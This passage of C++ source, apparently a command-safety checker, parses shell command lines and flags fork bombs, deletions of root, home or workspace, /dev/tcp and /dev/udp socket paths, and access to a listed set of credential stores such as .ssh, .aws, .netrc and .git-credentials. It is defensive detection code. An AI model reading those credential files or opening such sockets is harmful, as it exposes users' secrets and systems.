    if (stopped) {
        verdict.raise(Level::block, kUncheckedReason);
        verdict.complete = false;
    }
    return verdict;
}

std::optional<bool> holdsForkBomb(std::string_view text) { return forkBombPattern().contains(text); }

bool wipes(std::string_view full, std::string_view workspace, std::string_view home) {
    return full == "/" || within(home, full) || within(workspace, full);
}

std::vector<CommandPart> parse(std::string_view commandLine) {
    bool tooDeep = false;
    std::vector<CommandPart> out;
    for (Part& part : parseParts(commandLine, tooDeep)) {
        std::vector<std::string> words;
        for (std::size_t k = 0; k < part.words.size(); ++k) {
            std::string& word = part.words[k];
            // 2>&1 and <&3 only join streams: no file is named.
            const bool duplicates = (word == ">&" || word == "<&") && k + 1 < part.words.size() &&
                                    (isDigits(part.words[k + 1]) || part.words[k + 1] == "-");
            if (duplicates) {
                if (!words.empty() && isDigits(words.back())) words.pop_back();
                ++k;
                continue;
            }
            if (word == ">>" || word == ">&") word = ">";
            if (word == "<<'") word = "<<";
            words.push_back(std::move(word));
        }
        out.push_back({std::move(words), part.piped});
    }
    return out;
}

std::string resolve(std::string_view path, std::string_view base, std::string_view home) {
    std::string p(path);
    for (std::string_view prefix : {"~", "$HOME", "${HOME}"}) {
        if (p == prefix || p.starts_with(std::string(prefix) + "/")) {
            p = (home.empty() ? homeDirectory().string() : std::string(home)) + p.substr(prefix.size());
            break;
        }
    }
    // ~NAME is the home of the account NAME, as the shell expands it.
    if (p.size() > 1 && p[0] == '~') {
        const std::size_t slash = std::min(p.find('/'), p.size());
        if (const std::optional<std::string> other = accountHome(p.substr(1, slash - 1))) p = *other + p.substr(slash);
    }
    if (!p.starts_with("/")) p = std::string(base) + "/" + p;
    std::vector<std::string_view> parts;
    std::string_view rest(p);
    while (!rest.empty()) {
        const std::size_t slash = rest.find('/');
        const std::string_view part = rest.substr(0, slash);
        rest = slash == std::string_view::npos ? std::string_view() : rest.substr(slash + 1);
        if (part.empty() || part == ".") continue;
        if (part == "..") {
            if (!parts.empty()) parts.pop_back();
            continue;
        }
        parts.push_back(part);
    }
    std::string out;
    for (std::string_view part : parts) {
        out += '/';
        out += part;
    }
    return out.empty() ? "/" : out;
}

std::string commandLineOf(const std::vector<std::string>& argv) {
    if (argv.size() >= 3 &&
        oneOf(lastPathComponent(argv[0]), {"sh", "bash", "zsh", "dash", "ksh", "fish"}) &&
        argv[1].size() > 1 && argv[1][0] == '-' && argv[1].back() == 'c')
        return argv[2];
    std::string out;
    for (const std::string& word : argv) {
        if (!out.empty()) out += ' ';
        out += shellQuoted(word);
    }
    return out;
}

bool hasOption(const std::vector<std::string>& args, std::string_view letters, std::string_view longForm) {
    for (const std::string& a : args) {
        if (a == "--") break;
        if (!longForm.empty() && a == longForm) return true;
        if (a.size() < 2 || a[0] != '-' || a[1] == '-') continue;
        bool letter = true;
        bool hit = false;
        for (std::size_t i = 1; i < a.size(); ++i) {
            const char c = a[i];
            letter = letter && ((c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z'));
            hit = hit || letters.find(c) != std::string_view::npos;
        }
        if (letter && hit) return true;
    }
    return false;
}

std::string joinWords(const std::vector<std::string>& words, std::size_t from) {
    std::string out;
    for (std::size_t i = from; i < words.size(); ++i) {
        if (i > from) out += ' ';
        out += words[i];
    }
    return out;
}

std::string shellQuoted(std::string_view word) {
    bool plain = !word.empty();
    for (const char c : word) {
        const bool allowed = (c >= 'A' && c <= 'Z') || (c >= 'a' && c <= 'z') || (c >= '0' && c <= '9') ||
                             std::string_view("@%+=:,./_-").find(c) != std::string_view::npos;
        plain = plain && allowed;
    }
    if (plain) return std::string(word);
    std::string out = "'";
    for (const char c : word) {
        if (c == '\'')
            out += "'\\''";
        else
            out += c;
    }
    out += "'";
    return out;
}

std::optional<std::string> socketHost(std::string_view path) {
    for (std::string_view device : {"/dev/tcp/", "/dev/udp/"}) {
        if (!path.starts_with(device)) continue;
        const std::string_view rest = path.substr(device.size());
        return std::string(rest.substr(0, rest.find('/')));
    }
    return std::nullopt;
}

bool isLoopbackURL(std::string_view url) {
    const std::optional<std::string> host = urlHost(url);
    return host && isLoopbackHost(*host);
}

const std::vector<std::string_view>& credentialPaths() {
    static const std::vector<std::string_view> paths = {
        ".ssh",   ".aws",   ".config/gh", ".gnupg", ".kube/config", ".docker/config.json", ".netrc", ".git-credentials",
        ".npmrc", ".pypirc", ".config/gcloud", ".azure"};
    return paths;
}

}  // namespace yelto::CommandRules
